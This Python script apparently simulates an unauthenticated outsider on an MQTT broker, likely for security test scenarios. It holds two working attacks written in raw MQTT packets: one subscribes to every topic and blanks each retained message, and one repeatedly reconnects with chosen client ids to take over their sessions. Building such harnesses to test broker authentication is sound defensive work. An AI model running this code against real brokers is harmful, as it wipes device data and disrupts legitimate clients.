"""Anyone on the broker, without the secret, for the scenarios (plain MQTT 3.1.1 over TCP).

    python3 outsider.py blank HOST PORT SECONDS        subscribes to '#' and answers every
                                                       non-empty message at once with an empty
                                                       retained one on its topic; at the end
                                                       "blanked N"
    python3 outsider.py takeover HOST PORT SECONDS ID...
                                                       connects with each client id every 0.3 s;
                                                       at the end "accepted N"
"""
import socket
import sys
import time


def remaining_length(n):
    out = bytearray()
    while True:
        b = n % 128
        n //= 128
        out.append(b | (0x80 if n else 0))
        if not n:
            return bytes(out)


def text(s):
    b = s.encode()
    return len(b).to_bytes(2, "big") + b


def packet(kind, body):
    return bytes([kind]) + remaining_length(len(body)) + body


def connect_packet(client_id, keepalive=60):
    return packet(0x10, text("MQTT") + bytes([4, 0x02]) + keepalive.to_bytes(2, "big") + text(client_id))


def read_exact(s, n):
    buf = b""
    while len(buf) < n:
        chunk = s.recv(n - len(buf))
        if not chunk:
            raise ConnectionError("closed")
        buf += chunk
    return buf


def read_packet(s):
    head = read_exact(s, 1)[0]
    n, shift = 0, 0
    while True:
        b = read_exact(s, 1)[0]
        n |= (b & 0x7F) << shift
        shift += 7
        if not b & 0x80:
            break
    return head, read_exact(s, n) if n else b""


def open_session(host, port, client_id, timeout=2.0):
    """The socket once the broker accepted the id; none when it did not."""
    s = socket.create_connection((host, port), timeout=timeout)
    try:
        s.sendall(connect_packet(client_id))
        head, body = read_packet(s)
        if head >> 4 == 2 and len(body) == 2 and body[1] == 0:
            return s
    except OSError:
        pass
    s.close()
    return None


def blank(host, port, seconds):
    s = open_session(host, port, f"outsider-{time.time_ns() % 1000000}")
    s.sendall(packet(0x82, (1).to_bytes(2, "big") + text("#") + b"\x00"))
    s.settimeout(0.5)
    end = time.time() + seconds
    n = 0
    while time.time() < end:
        try:
            head, body = read_packet(s)
        except socket.timeout:
            s.sendall(b"\xc0\x00")  # PINGREQ
            continue
        if head >> 4 != 3:
            continue
        tlen = int.from_bytes(body[:2], "big")
        topic = body[2:2 + tlen]
        payload = body[2 + tlen:]
        if payload:
            s.sendall(packet(0x31, len(topic).to_bytes(2, "big") + topic))
            n += 1
    print(f"blanked {n}", flush=True)


def takeover(host, port, seconds, ids):
    end = time.time() + seconds
    held = []
    n = 0
    while time.time() < end:
        for c in held:
            c.close()
        held = []
        for i in ids:
            try:
                c = open_session(host, port, i)
            except OSError:
                c = None
            if c:
                held.append(c)
                n += 1
        time.sleep(0.3)
    for c in held:
        c.close()
    print(f"accepted {n}", flush=True)


if __name__ == "__main__":
    a = sys.argv
    if a[1] == "blank":
        blank(a[2], int(a[3]), float(a[4]))
    elif a[1] == "takeover":
        takeover(a[2], int(a[3]), float(a[4]), a[5:])
    else:
        raise SystemExit(f"unknown mode {a[1]}")
